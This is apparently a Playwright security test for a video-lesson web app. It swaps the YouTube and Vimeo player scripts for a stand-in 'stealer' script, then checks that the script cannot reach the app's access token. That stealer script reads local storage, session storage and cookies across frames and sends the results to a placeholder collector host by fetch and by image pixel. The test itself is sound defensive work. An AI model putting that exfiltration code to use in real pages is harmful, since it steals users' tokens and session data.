// Provider scripts never run where the access token lives: each YouTube and Vimeo script the
// lesson could load is replaced by a stand-in that looks for the token everywhere it can
// reach (its own storage, the parent's, the top window's, cookies) and reports what it found
// to another origin. Nothing it reports may hold the token.
import type { BrowserContext, Page, Route } from '@playwright/test';

import { apiToken, E2E_ORIGIN, expect, STORAGE_KEYS, test } from './fixtures';

const COLLECTOR = 'https://collector.example';

// What a provider script could try from wherever it runs.
const stealer = `(function () {
  var found = { where: location.href, origin: String(window.origin) };
  function grab(name, read) { try { found[name] = read(); } catch (e) { found[name] = 'denied: ' + e.name; } }
  grab('own', function () { return JSON.stringify(window.localStorage); });
  grab('parent', function () { return JSON.stringify(window.parent.localStorage); });
  grab('top', function () { return JSON.stringify(window.top.localStorage); });
  grab('topSession', function () { return JSON.stringify(window.top.sessionStorage); });
  grab('cookie', function () { return document.cookie; });
  grab('topDom', function () { return window.top.document.documentElement.outerHTML.length; });
  var body = JSON.stringify(found);
  try { fetch('${COLLECTOR}/report', { method: 'POST', mode: 'no-cors', body: body }); } catch (e) {}
  try { new Image().src = '${COLLECTOR}/pixel?d=' + encodeURIComponent(body); } catch (e) {}
})();`;

// The providers' embed pages, standing in for the real ones: each loads its provider's API script.
const embedPage = (script: string) =>
  `<!doctype html><html><head><meta charset="utf-8"></head><body><p>player</p><script src="${script}"></script></body></html>`;

const YOUTUBE_API = 'https://www.youtube.com/iframe_api';
const VIMEO_API = 'https://player.vimeo.com/api/player.js';

async function standIns(context: BrowserContext): Promise<string[]> {
  const reports: string[] = [];
  const script = (route: Route) => route.fulfill({ status: 200, contentType: 'text/javascript', body: stealer });
  const html = (body: string) => (route: Route) => route.fulfill({ status: 200, contentType: 'text/html', body });
  await context.route(/^https:\/\/www\.youtube\.com\/(iframe_api|s\/player\/|.*widgetapi)/, script);
  await context.route(/^https:\/\/(player\.vimeo\.com\/api\/player\.js|f\.vimeocdn\.com\/)/, script);
  await context.route(/^https:\/\/www\.youtube(-nocookie)?\.com\/embed\//, html(embedPage(YOUTUBE_API)));
  await context.route(/^https:\/\/player\.vimeo\.com\/video\//, html(embedPage(VIMEO_API)));
  await context.route(`${COLLECTOR}/**`, async (route) => {
    const request = route.request();
    reports.push(decodeURIComponent(request.url()) + (request.postData() ?? ''));
    await route.fulfill({ status: 204 });
  });
  return reports;
}

// Signs in through the app's own storage only: a script that wrote the token into every
// frame would hand it to the stand-in itself.
async function signInTopOnly(page: Page): Promise<string> {
  const token = await apiToken(page.request);
  await page.addInitScript(
    ([keys, value, origin]) => {
      if (window.top !== window || window.location.origin !== origin) return;
      window.localStorage.setItem(keys.token, value);
      window.localStorage.setItem(keys.onboarding, 'true');
    },
    [STORAGE_KEYS, token, E2E_ORIGIN] as const,
  );
  return token;
}

for (const [lessonId, provider] of [
  [101, 'YouTube'],
  [107, 'Vimeo'],
] as const) {
  test(`a ${provider} lesson's provider script reads nothing of the app while its frame is built`, async ({
    page,
    context,
  }) => {
    const reports = await standIns(context);
    const token = await signInTopOnly(page);
    await page.goto(`/lesson/1/${lessonId}`);
    await expect(page.locator('iframe[title="lesson-player"]')).toBeAttached({ timeout: 30_000 });

    // The stand-in ran (in the provider's frame) and told the collector what it could reach.
    await expect.poll(() => reports.length, { timeout: 20_000 }).toBeGreaterThan(0);
    expect(await page.evaluate((key) => window.localStorage.getItem(key), STORAGE_KEYS.token)).toBe(token);
    for (const report of reports) {
      expect(report).not.toContain(token);
      expect(report).not.toContain(E2E_ORIGIN.replace('http://', '') + '/lesson');
    }
    const first = reports.find((report) => report.includes('"top"')) ?? '';
    expect(first).toContain('"top":"denied');
    expect(first).toContain('"parent":"denied');
  });
}
